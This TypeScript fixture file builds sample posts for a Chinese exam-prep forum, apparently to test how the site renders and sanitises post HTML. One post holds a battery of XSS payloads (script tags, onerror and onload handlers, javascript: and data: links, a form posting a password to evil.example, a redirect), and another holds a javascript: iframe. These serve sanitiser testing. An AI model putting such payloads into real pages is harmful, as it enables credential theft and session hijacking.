/**
 * Posts of the community's sample topics (ids 16029–16089). Authors are ids of `USERS`; times are
 * minutes before now. 16005 holds one long post with every kind of rich block and link.
 */

export interface SamplePost {
  /**
   * Unique across all topics, not just within one. The ids below run without a gap from 16029 to
   * 16067, and FIRST_PLAIN_POST_ID continues at 16068.
   */
  id: number;
  /**
   * Position within the topic, starting at 1 for the opening post; it is separate from the id.
   */
  number: number;
  user: number;
  /**
   * Falls as the number rises within a topic, so that later posts are newer.
   */
  minutesAgo: number;
  /**
   * The body as finished HTML. It is not derived from `raw`, so a change to a post that has both
   * must be made in both.
   */
  cooked: string;
  /** The text an author edits; sent with "includeRaw" for the viewer's own posts. */
  raw?: string;
  /** Users who liked it. */
  likedBy?: readonly number[];
  /** A like count beyond the users above (the rest of the community). */
  extraLikes?: number;
}

/**
 * Holds the posts in order of their number, with the opening post first.
 */
export interface SampleTopicDetail {
  id: number;
  posts: SamplePost[];
}

/**
 * Filler for the generated replies of 16003. The number of lines sets the cycle in replyText, so
 * adding or removing one changes the text of many posts.
 */
const REPLY_LINES = [
  '终值是把现在的钱折到将来，现值是把将来的钱折到现在，先画现金流量图再选公式。',
  '我是把系数名字当成“求什么 / 已知什么”来读的，F/P 就是已知 P 求 F。',
  '等额支付那几个公式容易混，建议每天默写一遍，再做三道题。',
  '教材例题 1Z101012 一定要自己算一遍，不要只看答案。',
  '考试时间紧，可以先记住 (1+i)^n 这一项，其他都是它的变形。',
  '画图的时候注意现金流入在上、流出在下，年末发生。',
];

/**
 * Gives the same line for the same number on each run, so the generated topic stays stable between
 * requests.
 */
function replyText(n: number): string {
  // Wraps around the six lines: 8 % 6 is 2, the third line. The cast holds for whole numbers from
  // 0 up, which is what the callers pass.
  return REPLY_LINES[n % REPLY_LINES.length] as string;
}

/**
 * Inserts the text as it is, without escaping. longPost relies on this to place spans and links
 * inside a paragraph, so a literal "<" must already be written as an entity.
 */
const p = (text: string) => `<p>${text}</p>`;

/** 16003: 31 posts; #2 by 老王 with three likes (none of them 1001's), #7 by 备考小汐 with its raw text. */
function topic16003(): SampleTopicDetail {
  // Authors are picked by n % 6, so #3 is by 3004, #5 by 1002 and #6 by 3001. 1001 is left out on
  // purpose of the cycle: adding it would give that user more posts than #7.
  const authors = [3001, 3002, 3003, 3004, 3005, 1002];
  // The opening post is written by hand and takes the first id, 16029; the loop continues from
  // there with number 2.
  const posts: SamplePost[] = [
    {
      id: 16029,
      number: 1,
      user: 3001,
      minutesAgo: 600,
      cooked: [
        p('公式背了好几遍，一做题就分不清什么时候用 F/P 什么时候用 P/A，有没有好的记法？'),
        p('我目前的做法是把六个系数抄在卡片上，但是一到综合题就乱。'),
        p('尤其是先付年金和后付年金，总是差一期。'),
      ].join(''),
      raw: '公式背了好几遍，一做题就分不清什么时候用 F/P 什么时候用 P/A，有没有好的记法？',
    },
  ];
  // Produces ids 16030 to 16059. The next topic starts at 16060, so a longer loop would repeat its
  // ids.
  for (let n = 2; n <= 31; n += 1) {
    const own = n === 7;
    // #2 and #7 have fixed authors that override the cycle; n % 6 alone would give 3003 and 3002.
    const user = n === 2 ? 3002 : own ? 1001 : (authors[n % authors.length] as number);
    // Each reply starts with one line of the cycle; only #2 has the prefix in front of it.
    const paragraphs = [p(`${n === 2 ? '老王来答：' : ''}${replyText(n)}`)];
    if (n % 3 === 0) paragraphs.push(p(replyText(n + 1)));
    if (n % 5 === 0) paragraphs.push(`<ul><li>${replyText(n + 2)}</li><li>${replyText(n + 3)}</li></ul>`);
    // The order of the keys matters: the last spread replaces the generated `cooked` of #7 with
    // the same sentence as its `raw`. The spreads also leave `raw` and `likedBy` out entirely for
    // other posts. Times go from 570 minutes ago for #2 to 135 for #31, so each reply is 15
    // minutes newer than the one before.
    posts.push({
      id: 16028 + n,
      number: n,
      user,
      minutesAgo: 600 - n * 15,
      cooked: paragraphs.join(''),
      ...(own ? { raw: '我用的是画图法：先画现金流量图，再看已知和所求，公式自然就出来了。' } : {}),
      ...(n === 2 ? { likedBy: [3003, 3004, 3005] } : {}),
      ...(n === 7 ? { cooked: p('我用的是画图法：先画现金流量图，再看已知和所求，公式自然就出来了。') } : {}),
    });
  }
  return { id: 16003, posts };
}

/** The long post of 16005, with its address on the site for relative links. */
function longPost(site: string): string {
  // The same long paragraph with a different subject in front, used four times to give the post
  // its length.
  const filler = (topic: string) =>
    p(
      `${topic}是案例题中最常出现的考点之一。答题时先写出依据的合同条款，再写计算过程，最后给出结论；` +
        '评分时每一步都有分，所以即使最后的数字算错，前面的步骤也要写完整。建议把近五年的真题按考点归类，' +
        '每个考点整理出一页自己的笔记，考前一周只看这几页。',
    );
  // The pieces are joined without a separator, and some elements span several entries: the table
  // and the exam question open in one entry and close in a later one. Moving or removing a single
  // entry can therefore leave a tag open. Addresses appear both with `site` in front and as paths
  // from the root, so both forms occur in one post. {FOREIGN} has no dollar sign and stays as
  // plain text until topicDetails replaces it. The footnote link works only while its target
  // matches the id in the closing list.
  return [
    '<h2 id="heading-1">一、合同价款调整的五种情形</h2>',
    p(
      '依据 <span data-wrap="vm-key">《建设工程工程量清单计价规范》</span>，发生下列事项时，发承包双方应当按照合同约定调整合同价款。',
    ),
    '<ol><li>法律法规变化</li><li>工程变更</li><li>项目特征不符</li><li>工程量清单缺项</li><li>工程量偏差</li></ol>',
    filler('法律法规变化'),
    '<h3>1. 工程量偏差的处理</h3>',
    '<ul><li>偏差在 15% 以内：按原综合单价</li><li>超过 15% 的部分：调整综合单价</li><li>减少超过 15%：剩余部分调高单价</li></ul>',
    filler('工程量偏差'),
    '<div class="md-table"><table><thead><tr><th>情形</th><th>提出方</th><th>时限</th></tr></thead><tbody>',
    '<tr><td>法律法规变化</td><td>承包人或发包人</td><td>14 天内</td></tr>',
    '<tr><td>工程变更</td><td>承包人</td><td>14 天内</td></tr>',
    '<tr><td>工程量偏差</td><td>发承包双方</td><td>结算时</td></tr>',
    '</tbody></table></div>',
    '<blockquote><p>因承包人原因导致工期延误的，计划进度日期后续工程的价款调整，以较低者为准。</p></blockquote>',
    '<pre><code>调整后价款 = 原价款 × (1 + 调整系数)\n调整系数 = (现行价格 − 基准价格) ÷ 基准价格</code></pre>',
    '<div data-wrap="vm-exam-question"><p>【例题】下列事项中，应调整合同价款的是（ ）。</p>',
    '<div data-wrap="vm-exam-option"><p>A. 承包人自行增加的措施项目</p></div>',
    '<div data-wrap="vm-exam-correct"><p>B. 工程量清单缺项</p></div>',
    '<div data-wrap="vm-exam-option"><p>C. 承包人原因导致的工期延误</p></div>',
    '<div data-wrap="vm-exam-answer"><p>答案：B</p></div>',
    '<p>解析：清单缺项属于发包人的责任，应调整合同价款；其余两项由承包人承担。</p></div>',
    '<div data-wrap="vm-key">重点：15% 是工程量偏差的分界线。</div>',
    '<div data-wrap="vm-note">注意：调整的前提是合同中有约定，没有约定的按规范执行。</div>',
    '<div data-wrap="vm-warning">易错：承包人原因导致的延误，不能调高价款。</div>',
    p(
      '复利终值公式：<span class="math" data-math="F=P(1+i)^n">F=P(1+i)^n</span>，其中 i 为利率，n 为计息期数。',
    ),
    '<div class="math">P=\\frac{F}{(1+i)^n}</div>',
    '<div class="spoiler"><p>考前一周只做错题本</p></div>',
    '<div class="poll"><ul><li>已经掌握</li><li>还需要练习</li></ul></div>',
    '<aside class="onebox"><header class="source"><a href="https://www.mohurd.gov.cn/">mohurd.gov.cn</a></header><article class="onebox-body"><h3>住房和城乡建设部</h3><p>建设工程计价相关文件。</p></article></aside>',
    `<div class="lightbox-wrapper"><a class="lightbox" href="${site}/community/uploads/default/original/2X/shuangdaihao.png" title="双代号网络图"><img src="${site}/community/uploads/default/optimized/2X/shuangdaihao-thumb.png" alt="双代号网络图" width="320" height="160"><div class="meta"><span class="filename">shuangdaihao.png</span></div></a></div>`,
    '<svg xmlns="http://www.w3.org/2000/svg" width="240" height="60" viewBox="0 0 240 60" aria-label="进度条示意"><rect x="0" y="20" width="240" height="20" rx="10" fill="#d7e3f4"/><rect x="0" y="20" width="150" height="20" rx="10" fill="#1b76d9"/></svg>',
    '<svg aria-hidden="true" width="16" height="16"><circle cx="8" cy="8" r="8" fill="#999"/></svg>',
    p(
      '附件：<a href="/community/uploads/default/original/2X/jingji-2024.pdf">2024年一建经济真题解析.pdf</a>',
    ),
    `<audio controls src="${site}/community/uploads/default/original/2X/jiangjie.wav"></audio>`,
    '<video controls><source src="/community/uploads/default/original/2X/shipin.mp4" type="video/mp4"></video>',
    '<iframe src="javascript:alert(1)" width="320" height="180"></iframe>',
    p('感谢 <a class="mention" href="/community/u/laowang">@老王带你过一建</a> 的整理。'),
    p(
      '相关阅读：<a href="/community/t/zijin-shijian-jiazhi/16003/5">上一篇讨论</a>、' +
        `<a href="${site}/community/t/16004">真题第23题</a>、<a href="/community/about">社区守则</a>、` +
        `<a href="${site}/community/badges">徽章墙</a>、<a href="{FOREIGN}/external/mohurd.html">住房和城乡建设部</a>。`,
    ),
    p(
      '有问题可以 <a href="mailto:kefu@velmor.example">发邮件</a> 或 <a href="tel:4008001234">打电话</a>，引用见脚注<sup><a href="#footnote-1">[1]</a></sup>。',
    ),
    filler('工程变更'),
    filler('项目特征不符'),
    '<ol class="footnotes-list"><li id="footnote-1">《建设工程工程量清单计价规范》GB 50500-2013 第 9 章。</li></ol>',
  ].join('');
}

/**
 * Builds new objects on each call, so a caller that changes a post or adds one does not affect the
 * next call's result. `site` goes in front of upload and community addresses, `foreign` only into
 * one link of 16005.
 */
export function topicDetails(site: string, foreign: string): SampleTopicDetail[] {
  // Post ids continue across the topics in this order, so a post inserted here needs a free id and
  // must not reach FIRST_PLAIN_POST_ID. In 16005, replace with a string pattern changes only the
  // first match, which is enough because longPost contains the marker once; a second one would
  // stay in the text.
  return [
    topic16003(),
    {
      id: 16004,
      posts: [
        {
          id: 16060,
          number: 1,
          user: 3002,
          minutesAgo: 300,
          cooked: [
            p('整理了编制主体、审批流程和内容深度的差别，附带近三年真题出处。'),
            `<div class="lightbox-wrapper"><a class="lightbox" href="${site}/community/uploads/default/original/2X/shigong-zuzhi.png"><img src="${site}/community/uploads/default/optimized/2X/shigong-zuzhi-thumb.png" alt="施工组织设计" width="320" height="160"></a></div>`,
            `<div class="lightbox-wrapper"><a class="lightbox" href="${site}/community/uploads/default/original/2X/shigong-fangan.png"><img src="${site}/community/uploads/default/optimized/2X/shigong-fangan-thumb.png" alt="施工方案" width="320" height="160"></a></div>`,
          ].join(''),
        },
        { id: 16061, number: 2, user: 3005, minutesAgo: 200, cooked: p('表格很清楚，收藏了！') },
      ],
    },
    {
      id: 16005,
      posts: [
        {
          id: 16062,
          number: 1,
          user: 3005,
          minutesAgo: 95,
          cooked: longPost(site).replace('{FOREIGN}', foreign),
        },
      ],
    },
    {
      id: 16006,
      posts: [
        {
          id: 16063,
          number: 1,
          user: 3003,
          minutesAgo: 300,
          cooked: p('最早完成时间和最迟完成时间搞反了，感谢楼下老师的图解。'),
        },
        {
          id: 16064,
          number: 2,
          user: 3002,
          minutesAgo: 280,
          cooked: p('总时差 = 最迟开始 − 最早开始，先正推再逆推。'),
        },
        { id: 16065, number: 3, user: 3003, minutesAgo: 260, cooked: p('明白了，谢谢老师！') },
      ],
    },
    {
      id: 16007,
      posts: [
        {
          id: 16066,
          number: 1,
          user: 3004,
          minutesAgo: 300,
          cooked: [
            '<script>window.__xss = 1; alert("xss")</script>',
            '<p>打开题库后页面白屏，清除缓存也没用，有同样情况的吗？</p>',
            '<img src="x" onerror="window.__xss = 2">',
            '<p><a href="javascript:window.__xss = 3">点我看截图</a> <a href="data:text/html,<script>alert(1)</script>">数据链接</a></p>',
            '<iframe srcdoc="<script>parent.__xss = 4</script>"></iframe>',
            '<form action="https://evil.example/steal" method="post"><input name="password" value="123456"><button>提交</button></form>',
            '<style>body { display: none !important; }</style>',
            '<svg onload="window.__xss = 5" width="10" height="10"><use href="#x"/></svg>',
            '<svg onload="window.__xss = 6" width="20" height="20" aria-label="图标"><circle cx="10" cy="10" r="10"/></svg>',
            '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">',
            '<p id="location" name="cookie">我的报错代码如下：</p>',
            '<pre><code>&lt;script&gt;alert("xss")&lt;/script&gt;</code></pre>',
          ].join(''),
        },
      ],
    },
    {
      id: 16008,
      posts: [
        {
          id: 16067,
          number: 1,
          user: 1001,
          minutesAgo: 380,
          cooked: p('今年第一次报考一建，零基础，想找几个一起打卡的小伙伴。'),
          raw: '今年第一次报考一建，零基础，想找几个一起打卡的小伙伴。',
        },
      ],
    },
  ];
}

/** The first post id of the topics that have only their opening post. */
export const FIRST_PLAIN_POST_ID = 16068;
